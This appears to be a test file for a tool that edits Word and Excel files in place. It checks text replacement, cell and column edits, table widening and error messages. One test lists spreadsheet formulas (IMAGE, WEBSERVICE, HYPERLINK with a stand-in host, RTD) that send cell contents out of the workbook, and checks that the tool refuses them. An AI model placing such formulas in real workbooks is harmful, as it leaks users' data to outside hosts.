// In-place edits through their tool entry on small Word and Excel fixtures, written with the real
// scoped commands, read back with the office and tabular readers and opened by Python's zipfile.
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { utf8Bytes, writeZip } from "$features/containers";
import { readXlsx } from "$features/data-tables";
import { readDocx } from "$features/office-readers";
import type { OutputToolContext } from "$features/table-writer";
import { realFiles, zipParts, type RealFiles } from "$features/table-writer/testing";
import { cellXml, editOfficeFileTool, previewOfficeEdits, shiftFormula } from "./index";

const W = 'xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main"';
const S = 'xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships"';
const REL = "http://schemas.openxmlformats.org/officeDocument/2006/relationships";

const zip = (parts: Record<string, string>) => writeZip(Object.entries(parts).map(([name, text]) => ({ name, data: utf8Bytes(text) })));

const PARA_1 =
  '<w:p><w:pPr><w:jc w:val="left"/></w:pPr><w:r><w:rPr><w:b/></w:rPr><w:t>Bonjour Ma</w:t></w:r><w:r><w:rPr><w:i/></w:rPr><w:t xml:space="preserve">dame Dupont, </w:t></w:r><w:r><w:t>merci.</w:t></w:r></w:p>';
const PARA_2 = "<w:p><w:r><w:t>Deuxième &amp; dernier</w:t></w:r></w:p>";

const docxFixture = () =>
  zip({
    "[Content_Types].xml": '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"/>',
    "word/document.xml": `<w:document ${W}><w:body>${PARA_1}${PARA_2}<w:sectPr/></w:body></w:document>`,
    "word/footer1.xml": `<w:ftr ${W}><w:p><w:r><w:t>Pied 2024</w:t></w:r></w:p></w:ftr>`,
  });

const SHEET1 =
  `<worksheet ${S}><dimension ref="A1:C5"/><cols><col min="3" max="3" width="14" customWidth="1"/></cols><sheetData>` +
  '<row r="1" spans="1:3"><c r="A1" s="2" t="s"><v>0</v></c><c r="B1" s="2" t="s"><v>1</v></c><c r="C1" s="2" t="s"><v>2</v></c></row>' +
  '<row r="2" spans="1:3"><c r="A2"><v>2</v></c><c r="B2"><v>3</v></c><c r="C2"><f t="shared" ref="C2:C4" si="0">A2*B2</f><v>6</v></c></row>' +
  '<row r="3" spans="1:3"><c r="A3"><v>4</v></c><c r="B3"><v>5</v></c><c r="C3"><f t="shared" si="0"/><v>20</v></c></row>' +
  '<row r="4" spans="1:3"><c r="A4" s="1"><v>45352</v></c><c r="B4"><v>1</v></c><c r="C4"><f t="shared" si="0"/><v>45352</v></c></row>' +
  '<row r="5" spans="1:3"><c r="A5" t="s"><v>3</v></c><c r="C5"><f>SUBTOTAL(109,C2:C4)</f><v>45378</v></c></row>' +
  '</sheetData><tableParts count="1"><tablePart r:id="rId1"/></tableParts></worksheet>';

const TABLE1 =
  '<table xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" id="1" name="Tableau1" displayName="Tableau1" ref="A1:C5" totalsRowCount="1">' +
  '<autoFilter ref="A1:C4"/><tableColumns count="3"><tableColumn id="1" name="prix"/><tableColumn id="2" name="quantité"/><tableColumn id="3" name="total" totalsRowFunction="sum"/></tableColumns>' +
  '<tableStyleInfo name="TableStyleMedium2"/></table>';

const xlsxFixture = () =>
  zip({
    "[Content_Types].xml":
      '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"><Default Extension="xml" ContentType="application/xml"/>' +
      '<Override PartName="/xl/workbook.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml"/>' +
      '<Override PartName="/xl/worksheets/sheet1.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml"/>' +
      '<Override PartName="/xl/calcChain.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.calcChain+xml"/></Types>',
    "xl/workbook.xml": `<workbook ${S}><sheets><sheet name="Ventes" sheetId="1" r:id="rId1"/></sheets><calcPr calcId="191029"/></workbook>`,
    "xl/_rels/workbook.xml.rels":
      `<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"><Relationship Id="rId1" Type="${REL}/worksheet" Target="worksheets/sheet1.xml"/>` +
      `<Relationship Id="rId2" Type="${REL}/styles" Target="styles.xml"/><Relationship Id="rId3" Type="${REL}/sharedStrings" Target="sharedStrings.xml"/>` +
      `<Relationship Id="rId4" Type="${REL}/calcChain" Target="calcChain.xml"/></Relationships>`,
    "xl/styles.xml":
      '<styleSheet><cellXfs count="3"><xf numFmtId="0"/><xf numFmtId="14" applyNumberFormat="1"/><xf numFmtId="0" fontId="1"/></cellXfs></styleSheet>',
    "xl/sharedStrings.xml": "<sst><si><t>prix</t></si><si><t>quantité</t></si><si><t>total</t></si><si><t>Total</t></si></sst>",
    "xl/worksheets/sheet1.xml": SHEET1,
    "xl/worksheets/_rels/sheet1.xml.rels": `<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"><Relationship Id="rId1" Type="${REL}/table" Target="../tables/table1.xml"/></Relationships>`,
    "xl/tables/table1.xml": TABLE1,
    "xl/calcChain.xml": '<calcChain xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><c r="C2" i="1"/></calcChain>',
  });

describe("shiftFormula", () => {
  it.each([
    ["A2*B2", 1, 0, "A3*B3"],
    ["$A2*B$2+C3", 2, 1, "$A4*C$2+D5"],
    ['IF(A1="B2";A1)', 0, 1, 'IF(B1="B2";B1)'],
    ["A2-B1", -1, -1, "#REF!-#REF!"],
    ["SUM(A1:A3)+LOG10(2)", 1, 0, "SUM(A2:A4)+LOG10(2)"],
    ["'Q1 2024'!A1", 1, 0, "'Q1 2024'!A2"],
  ])("%s moved by (%i, %i)", (formula, rows, cols, out) => {
    expect(shiftFormula(formula, rows, cols)).toBe(out);
  });
});

describe("cellXml", () => {
  const dates = new Set([1]);
  it.each([
    [null, 4, '<c r="B3" s="4"/>'],
    [true, undefined, '<c r="B3" t="b"><v>1</v></c>'],
    [2.5, undefined, '<c r="B3"><v>2.5</v></c>'],
    ["=A1&\"<\"", undefined, '<c r="B3"><f>A1&amp;&quot;&lt;&quot;</f></c>'],
    ["=", undefined, '<c r="B3" t="inlineStr"><is><t xml:space="preserve">=</t></is></c>'],
    ["'0042", undefined, '<c r="B3" t="inlineStr"><is><t xml:space="preserve">0042</t></is></c>'],
    ["-12.50", undefined, '<c r="B3"><v>-12.5</v></c>'],
    ["0042", undefined, '<c r="B3" t="inlineStr"><is><t xml:space="preserve">0042</t></is></c>'],
    ["2024-01-01 12:00", 1, '<c r="B3" s="1"><v>45292.5</v></c>'],
    ["2024-01-01", 2, '<c r="B3" s="2" t="inlineStr"><is><t xml:space="preserve">2024-01-01</t></is></c>'],
    [" deux ", undefined, '<c r="B3" t="inlineStr"><is><t xml:space="preserve"> deux </t></is></c>'],
  ])("%j in style %s", (value, style, xml) => {
    expect(cellXml("B3", value, style, dates)).toBe(xml);
  });
});

describe("in-place edits", () => {
  let files: RealFiles;
  let ctx: OutputToolContext;
  beforeAll(() => {
    files = realFiles("zv-officeedits-");
    ctx = { projectPath: files.project, root: files.project, convId: "conv-oe" };
  });
  afterAll(() => files?.cleanup());
  const at = (name: string) => join(files.project, name);

  it("replaces text across runs keeping the first run's format, also in a footer", async () => {
    writeFileSync(at("lettre.docx"), await docxFixture());
    const out = await editOfficeFileTool(
      {
        path: "lettre.docx",
        ops: [
          { op: "replace_text", find: "Madame Dupont", replace: "Monsieur Martin" },
          { op: "replace_text", find: "2024", replace: "2025 & <suite>" },
        ],
      },
      ctx,
    );
    expect(out).toEqual({
      output: [
        `lettre.docx modifié en place (${readFileSync(at("lettre.docx")).length} octets, relu)`,
        "1 remplacement : « Bonjour Madame Dupont, merci. » → « Bonjour Monsieur Martin, merci. »",
        "1 remplacement : « Pied 2024 » → « Pied 2025 & <suite> »",
      ].join("\n"),
      isError: false,
    });
    const parts = zipParts(at("lettre.docx"), ["word/document.xml", "word/footer1.xml"]);
    expect(parts.texts["word/document.xml"]).toBe(
      `<w:document ${W}><w:body>` +
        '<w:p><w:pPr><w:jc w:val="left"/></w:pPr><w:r><w:rPr><w:b/></w:rPr><w:t xml:space="preserve">Bonjour Monsieur Martin</w:t></w:r><w:r><w:rPr><w:i/></w:rPr><w:t xml:space="preserve">, </w:t></w:r><w:r><w:t xml:space="preserve">merci.</w:t></w:r></w:p>' +
        `${PARA_2}<w:sectPr/></w:body></w:document>`,
    );
    expect(parts.texts["word/footer1.xml"]).toBe(`<w:ftr ${W}><w:p><w:r><w:t xml:space="preserve">Pied 2025 &amp; &lt;suite&gt;</w:t></w:r></w:p></w:ftr>`);
    expect((await readDocx(new Uint8Array(readFileSync(at("lettre.docx"))))).markdown).toContain("Bonjour Monsieur Martin, merci.");
  });

  it.each([
    [
      { op: "replace_text", find: "absent" },
      "replace_text : « absent » introuvable dans le document (le texte doit tenir dans un seul paragraphe, à l'identique). Paragraphes :\n1. Bonjour Madame Dupont, merci.\n2. Deuxième & dernier",
    ],
    [{ op: "replace_text", find: "" }, "replace_text : `find` vide"],
    [{ op: "set_cell", cell: "A1" }, "« set_cell » ne s'applique pas à un .docx : replace_text (find, replace)"],
  ])("refuses %j on a .docx and leaves it as it was", async (op, message) => {
    const original = await docxFixture();
    writeFileSync(at("refus.docx"), original);
    expect(await editOfficeFileTool({ path: "refus.docx", ops: [op] }, ctx)).toEqual({ output: `write_file : ${message}`, isError: true });
    expect(new Uint8Array(readFileSync(at("refus.docx")))).toEqual(original);
  });

  const XLSX_OPS = [
    { op: "set_cell", cell: "C3", value: "=A3+B3" },
    { op: "set_cell", cell: "'Ventes'!B4", value: "2" },
    { op: "add_column", name: "marge", formula: "=[Total]-[prix]" },
    { op: "append_rows", rows: [[7, 8]] },
    { op: "add_sheet", name: "Notes", columns: ["quoi", "combien"], rows: [["a", 1], ["b", "=[combien]*2"]] },
  ];
  const XLSX_LINES = [
    "Ventes!C3 : =A3*B3 → =A3+B3",
    "Ventes!B4 : 1 → 2",
    "Ventes : colonne D « marge » = [Total]-[prix] sur 3 lignes ; ligne de total 5 laissée vide ; tableau Tableau1 élargi",
    "Ventes : 1 ligne ajoutée (6–6) ; ⚠ sous la ligne 5 (total =SUBTOTAL(109,C2:C4)) qui ne les compte pas : élargir sa plage par set_cell",
    "nouvelle feuille « Notes » : 2 colonnes, 2 lignes",
  ];

  it("previews a workbook's edits without writing anything", async () => {
    const original = await xlsxFixture();
    writeFileSync(at("apercu.xlsx"), original);
    expect(await previewOfficeEdits({ path: "apercu.xlsx", ops: XLSX_OPS }, ctx)).toEqual({ output: XLSX_LINES.join("\n"), isError: false });
    expect(new Uint8Array(readFileSync(at("apercu.xlsx")))).toEqual(original);
  });

  it("edits a workbook as XML: shared formulas split, table widened, no calculation chain, full recalculation", async () => {
    writeFileSync(at("ventes.xlsx"), await xlsxFixture());
    const writes: Array<{ overwrite: boolean; before: number }> = [];
    const backingUp: OutputToolContext = {
      ...ctx,
      writeGuarded: async (abs, _given, data, overwrite, project, convId) => {
        writes.push({ overwrite, before: readFileSync(abs).length });
        files.invoke("write_file_scoped", { projectPath: project, targetPath: abs, content: Buffer.from(data).toString("base64"), base64: true });
        return [`sauvegarde faite (${convId})`];
      },
    };
    const out = await editOfficeFileTool({ path: "ventes.xlsx", ops: XLSX_OPS }, backingUp);
    const size = readFileSync(at("ventes.xlsx")).length;
    expect(out).toEqual({ output: [`ventes.xlsx modifié en place (${size} octets, relu)`, ...XLSX_LINES, "sauvegarde faite (conv-oe)"].join("\n"), isError: false });
    expect(writes).toEqual([{ overwrite: true, before: (await xlsxFixture()).length }]);

    const parts = zipParts(at("ventes.xlsx"), [
      "xl/workbook.xml",
      "xl/_rels/workbook.xml.rels",
      "[Content_Types].xml",
      "xl/worksheets/sheet1.xml",
      "xl/worksheets/sheet2.xml",
      "xl/tables/table1.xml",
    ]);
    expect(parts.names).not.toContain("xl/calcChain.xml");
    expect(parts.texts["xl/workbook.xml"]).toBe(
      `<workbook ${S}><sheets><sheet name="Ventes" sheetId="1" r:id="rId1"/><sheet name="Notes" sheetId="2" r:id="rId5"/></sheets><calcPr calcId="191029" fullCalcOnLoad="1"/></workbook>`,
    );
    expect(parts.texts["xl/_rels/workbook.xml.rels"]).not.toContain("calcChain");
    expect(parts.texts["xl/_rels/workbook.xml.rels"]).toContain(`<Relationship Id="rId5" Type="${REL}/worksheet" Target="worksheets/sheet2.xml"/>`);
    expect(parts.texts["[Content_Types].xml"]).not.toContain("calcChain");
    expect(parts.texts["[Content_Types].xml"]).toContain('<Override PartName="/xl/worksheets/sheet2.xml"');
    expect(parts.texts["xl/worksheets/sheet1.xml"]).toBe(
      `<worksheet ${S}><dimension ref="A1:D6"/><cols><col min="3" max="3" width="14" customWidth="1"/><col min="4" max="4" width="14" customWidth="1"/></cols><sheetData>` +
        '<row r="1" spans="1:4"><c r="A1" s="2" t="s"><v>0</v></c><c r="B1" s="2" t="s"><v>1</v></c><c r="C1" s="2" t="s"><v>2</v></c><c r="D1" s="2" t="inlineStr"><is><t xml:space="preserve">marge</t></is></c></row>' +
        '<row r="2" spans="1:4"><c r="A2"><v>2</v></c><c r="B2"><v>3</v></c><c r="C2"><f>A2*B2</f></c><c r="D2"><f>C2-A2</f></c></row>' +
        '<row r="3" spans="1:4"><c r="A3"><v>4</v></c><c r="B3"><v>5</v></c><c r="C3"><f>A3+B3</f></c><c r="D3"><f>C3-A3</f></c></row>' +
        '<row r="4" spans="1:4"><c r="A4" s="1"><v>45352</v></c><c r="B4"><v>2</v></c><c r="C4"><f>A4*B4</f></c><c r="D4"><f>C4-A4</f></c></row>' +
        '<row r="5" spans="1:3"><c r="A5" t="s"><v>3</v></c><c r="C5"><f>SUBTOTAL(109,C2:C4)</f><v>45378</v></c></row>' +
        '<row r="6" spans="1:4"><c r="A6" s="1"><v>7</v></c><c r="B6"><v>8</v></c><c r="C6"><f>A6*B6</f></c><c r="D6"><f>C6-A6</f></c></row>' +
        "</sheetData><tableParts count=\"1\"><tablePart r:id=\"rId1\"/></tableParts></worksheet>",
    );
    expect(parts.texts["xl/tables/table1.xml"]).toBe(
      '<table xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" id="1" name="Tableau1" displayName="Tableau1" ref="A1:D5" totalsRowCount="1">' +
        '<autoFilter ref="A1:D4"/><tableColumns count="4"><tableColumn id="1" name="prix"/><tableColumn id="2" name="quantité"/><tableColumn id="3" name="total" totalsRowFunction="sum"/><tableColumn id="4" name="marge"/></tableColumns>' +
        '<tableStyleInfo name="TableStyleMedium2"/></table>',
    );
    expect(parts.texts["xl/worksheets/sheet2.xml"]).toContain(
      '<sheetData><row r="1"><c r="A1" t="inlineStr"><is><t xml:space="preserve">quoi</t></is></c><c r="B1" t="inlineStr"><is><t xml:space="preserve">combien</t></is></c></row>' +
        '<row r="2"><c r="A2" t="inlineStr"><is><t xml:space="preserve">a</t></is></c><c r="B2"><v>1</v></c></row>' +
        '<row r="3"><c r="A3" t="inlineStr"><is><t xml:space="preserve">b</t></is></c><c r="B3"><f>B3*2</f></c></row></sheetData>',
    );
    const tables = await readXlsx(new Uint8Array(readFileSync(at("ventes.xlsx"))));
    expect(tables.map((t) => [t.name, t.columns])).toEqual([
      ["Ventes", ["prix", "quantité", "total", "marge"]],
      ["Notes", ["quoi", "combien"]],
    ]);
  });

  it.each([
    [{ op: "dedupe" }, "« dedupe » ne s'applique pas en place à un .xlsx (set_cell, add_column, append_rows, add_sheet) ; pour dedupe/drop_columns, écris une copie avec `source`"],
    [{ op: "set_cell", cell: "B0", value: 1 }, "set_cell : `cell` attendu comme B3, reçu « B0 »"],
    [{ op: "set_cell", cell: "Autre!B2", value: 1 }, "feuille « Autre » introuvable (feuilles : Ventes)"],
    [{ op: "add_column", name: "prix", formula: "1" }, "add_column : la colonne « prix » existe déjà"],
    [{ op: "add_column", name: "x" }, "add_column : `formula` requise (ex. =[prix]*[quantité])"],
    [{ op: "add_column", name: "x", formula: "[cout]*2" }, "formule « [cout]*2 » : colonne inconnue [cout] (colonnes : prix, quantité, total)"],
    [{ op: "add_column", name: "x", formula: "prix*2" }, "formule « prix*2 » : écris [prix] (colonne entre crochets)"],
    [{ op: "append_rows", rows: [] }, "append_rows : `rows` vide"],
    [{ op: "add_sheet", name: "a/b" }, "add_sheet : nom de feuille invalide « a/b » (1–31 car., sans [ ] : * ? / \\\\)"],
    [{ op: "add_sheet", name: "ventes" }, "add_sheet : la feuille « ventes » existe déjà"],
  ])("refuses %j on a .xlsx", async (op, message) => {
    writeFileSync(at("refus.xlsx"), await xlsxFixture());
    expect(await editOfficeFileTool({ path: "refus.xlsx", ops: [op] }, ctx)).toEqual({ output: `write_file : ${message}`, isError: true });
  });

  it("inserts the recalculation after the defined names and refuses an array formula", async () => {
    const book = (calc: string, cell: string) =>
      zip({
        "[Content_Types].xml": '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"/>',
        "xl/workbook.xml": `<workbook ${S}><sheets><sheet name="F" sheetId="1" r:id="rId1"/></sheets><definedNames><definedName name="x">F!$A$1</definedName></definedNames>${calc}</workbook>`,
        "xl/_rels/workbook.xml.rels": `<Relationships><Relationship Id="rId1" Type="${REL}/worksheet" Target="worksheets/sheet1.xml"/></Relationships>`,
        "xl/worksheets/sheet1.xml": `<worksheet ${S}><sheetData><row r="1"><c r="A1" t="inlineStr"><is><t>a</t></is></c></row><row r="2">${cell}</row></sheetData></worksheet>`,
      });
    writeFileSync(at("noms.xlsx"), await book("", '<c r="A2"><v>1</v></c>'));
    // Without an injected writer the plain one replaces the file.
    const out = await editOfficeFileTool({ path: "noms.xlsx", ops: [{ op: "set_cell", cell: "A2", value: 2 }] }, ctx);
    expect(out.output.split("\n").slice(1)).toEqual(["F!A2 : 1 → 2"]);
    expect(zipParts(at("noms.xlsx"), ["xl/workbook.xml"]).texts["xl/workbook.xml"]).toContain('</definedNames><calcPr fullCalcOnLoad="1"/></workbook>');
    expect((await readXlsx(new Uint8Array(readFileSync(at("noms.xlsx")))))[0]!.rows).toEqual([[2]]);

    writeFileSync(at("matrice.xlsx"), await book("", '<c r="A2"><f t="array" ref="A2">SUM(A1*1)</f><v>1</v></c>'));
    expect((await editOfficeFileTool({ path: "matrice.xlsx", ops: [{ op: "set_cell", cell: "$A$2", value: 3 }] }, ctx)).output).toBe(
      "write_file : set_cell : A2 porte une formule matricielle, non modifiable ici",
    );
  });

  it.each([
    ["set_cell", { op: "set_cell", cell: "A2", value: '=IMAGE("https://x.example/p.png?"&A1)' }, "IMAGE"],
    ["add_column", { op: "add_column", name: "b", formula: '=RTD("srv",,"k")' }, "RTD"],
    ["append_rows", { op: "append_rows", rows: [['=WEBSERVICE("https://x.example/?"&A1)']] }, "WEBSERVICE"],
    ["add_sheet", { op: "add_sheet", name: "S", columns: ["a"], rows: [['=HYPERLINK("http://x.example/"&A1)']] }, "HYPERLINK non https"],
  ])("refuses a %s formula that calls out of the workbook and leaves the file as it was", async (_op, op, why) => {
    const book = zip({
      "[Content_Types].xml": '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"/>',
      "xl/workbook.xml": `<workbook ${S}><sheets><sheet name="F" sheetId="1" r:id="rId1"/></sheets></workbook>`,
      "xl/_rels/workbook.xml.rels": `<Relationships><Relationship Id="rId1" Type="${REL}/worksheet" Target="worksheets/sheet1.xml"/></Relationships>`,
      "xl/worksheets/sheet1.xml": `<worksheet ${S}><sheetData><row r="1"><c r="A1" t="inlineStr"><is><t>a</t></is></c></row><row r="2"><c r="A2"><v>1</v></c></row></sheetData></worksheet>`,
    });
    const before = await book;
    writeFileSync(at("appels.xlsx"), before);
    const out = await editOfficeFileTool({ path: "appels.xlsx", ops: [op] }, ctx);
    expect(out.output).toContain(`formule refusée : elle appelle l'extérieur du classeur (${why})`);
    expect(new Uint8Array(readFileSync(at("appels.xlsx")))).toEqual(new Uint8Array(before));
    // The neighbour inside the workbook is still written as a formula.
    const inside = await editOfficeFileTool({ path: "appels.xlsx", ops: [{ op: "set_cell", cell: "B2", value: "=A2*2" }] }, ctx);
    expect(inside.isError).toBe(false);
  });

  it("leaves the file as it was when the write guard refuses", async () => {
    const original = await docxFixture();
    writeFileSync(at("garde.docx"), original);
    const guarded: OutputToolContext = { ...ctx, guard: (p) => (p === at("garde.docx") ? "🛑 checkout principal" : null) };
    expect(await editOfficeFileTool({ path: "garde.docx", ops: [{ op: "replace_text", find: "merci", replace: "adieu" }] }, guarded)).toEqual({
      output: "write_file : 🛑 checkout principal",
      isError: true,
    });
    expect(new Uint8Array(readFileSync(at("garde.docx")))).toEqual(original);
  });

  it("says a missing file is not edited", async () => {
    const out = await editOfficeFileTool({ path: "absent.xlsx", ops: [{ op: "set_cell", cell: "A1", value: 1 }] }, ctx);
    expect(out.isError).toBe(true);
    expect(out.output).toMatch(/^write_file : absent\.xlsx illisible \(.*\) : les ops sans `source` modifient un fichier EXISTANT$/);
  });
});
